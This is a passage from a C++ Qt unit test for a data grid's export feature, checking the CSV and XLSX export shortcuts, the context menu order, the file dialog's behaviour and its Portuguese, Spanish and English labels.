    void actionsShortcutsAndMenu()
    {
        QWidget window;
        window.setWindowTitle(QStringLiteral(".:: Destinos ::."));
        auto* popup = new PopupMenu(QStringLiteral("PopupMenu1"), &window);
        popup->addItem(QStringLiteral("Novo1"), QStringLiteral("Novo"), QKeySequence(Qt::Key_Insert), {});
        Fixture f;
        f.grid.setParent(&window);
        EditableGrid editable(&window);
        editable.setDataset(&f.table);
        editable.move(0, 220);
        window.resize(620, 440);
        window.show();
        QVERIFY(QTest::qWaitForWindowExposed(&window));

        for (QTableView* view : {static_cast<QTableView*>(&f.grid), editable.view()}) {
            auto* csv = view->findChild<QAction*>(QStringLiteral("actExportarCsv"));
            auto* xlsx = view->findChild<QAction*>(QStringLiteral("actExportarXlsx"));
            QVERIFY(csv && xlsx);
            QCOMPARE(csv->shortcut(), QKeySequence(Qt::CTRL | Qt::SHIFT | Qt::Key_C));
            QCOMPARE(xlsx->shortcut(), QKeySequence(Qt::CTRL | Qt::SHIFT | Qt::Key_X));
            QCOMPARE(csv->shortcutContext(), Qt::WidgetWithChildrenShortcut);
            QVERIFY(view->actions().contains(csv) && view->actions().contains(xlsx));
            QVERIFY(!csv->text().isEmpty());

            Q_EMIT view->customContextMenuRequested(QPoint(5, 5));
            auto* menu = view->findChild<QMenu*>(QStringLiteral("gridExportMenu"));
            QVERIFY(menu);
            const QList<QAction*> items = menu->actions();
            QVERIFY(items.indexOf(csv) >= 0 && items.indexOf(xlsx) > items.indexOf(csv));
            QVERIFY(items.indexOf(popup->actions().constFirst()) > items.indexOf(xlsx));
            menu->close();
        }

        // The shortcut in the editable grid (the focus in its view) exports that grid only.
        editable.view()->setFocus();
        const QString path = dir_->filePath(QStringLiteral("pelo atalho.csv"));
        QString title;
        bool seen = false;
        withFileDialog(path, [&] { QTest::keyClick(editable.view(), Qt::Key_C, Qt::ControlModifier | Qt::ShiftModifier); },
                       seen, &title);
        QVERIFY(seen);
        QCOMPARE(title, QStringLiteral("Exportar para CSV"));
        QVERIFY(readFile(path).startsWith("\xEF\xBB\xBF" "SIGLA;PESO;QTD"));

        // A dialog closed without a file writes nothing.
        withFileDialog({}, [&] { f.grid.findChild<QAction*>(QStringLiteral("actExportarXlsx"))->trigger(); }, seen);
        QVERIFY(seen);
        QCOMPARE(entries(dir_->path()), QStringList{QStringLiteral("pelo atalho.csv")});
    }

    // The file dialog and the progress speak the session's language, Qt's own labels included
    // (Qt's translations beside the registry's); with KALVO_SCREENSHOT_DIR set, a picture of each.
    void dialogsSpeakTheSessionLanguage_data()
    {
        QTest::addColumn<int>("language");
        QTest::addColumn<QString>("title");
        QTest::addColumn<QString>("lookIn");
        QTest::addColumn<QString>("suffix");
        QTest::newRow("Portuguese") << int(LanguageDispatcher::Portuguese) << "Exportar para Excel (XLSX)" << "Procurar em:" << "pt";
        QTest::newRow("Spanish") << int(LanguageDispatcher::Spanish) << "Exportar a Excel (XLSX)" << "Ver en:" << "es";
        QTest::newRow("English") << int(LanguageDispatcher::English) << "Export to Excel (XLSX)" << "Look in:" << "en";
    }
    void dialogsSpeakTheSessionLanguage()
    {
        QFETCH(int, language);
        QFETCH(QString, title);
        QFETCH(QString, lookIn);
        QFETCH(QString, suffix);
        LanguageDispatcher dispatcher;
        dispatcher.setTranslationDirectory(QStringLiteral(KALVO_QM_DIR));
        QVERIFY(dispatcher.setActiveLanguage(language));
        Fixture f;
        f.grid.show();
        QVERIFY(QTest::qWaitForWindowExposed(&f.grid));

        bool seen = false;
        QString seenTitle, seenLookIn;
        QTimer poll;
        QObject::connect(&poll, &QTimer::timeout, [&] {
            auto* dialog = qobject_cast<QFileDialog*>(QApplication::activeModalWidget());
            if (!dialog || !dialog->isVisible()) return;
            poll.stop();
            seen = true;
            seenTitle = dialog->windowTitle();
            if (auto* label = dialog->findChild<QLabel*>(QStringLiteral("lookInLabel"))) seenLookIn = label->text();
            QVERIFY(saveScreenshot(*dialog, QStringLiteral("export_file_dialog_") + suffix));
            dialog->reject();
        });
        poll.start(10);
        f.grid.findChild<QAction*>(QStringLiteral("actExportarXlsx"))->trigger();
        QVERIFY(seen);
        QCOMPARE(seenTitle, title);
        QCOMPARE(seenLookIn, lookIn);
    }

private:
    std::unique_ptr<QTemporaryDir> dir_;
};

// The numbers of the exported files are written in a Brazilian workstation's format.
int runGridExport(int argc, char** argv)
{
    QLocale::setDefault(QLocale(QLocale::Portuguese, QLocale::Brazil));
    QApplication app(argc, argv);
    TestGridExport test;
    return QTest::qExec(&test, argc, argv);
}
KALVO_TEST_SUITE_MAIN(runGridExport)

} // namespace tst_grid_export

#include "tst_grid_export.moc"
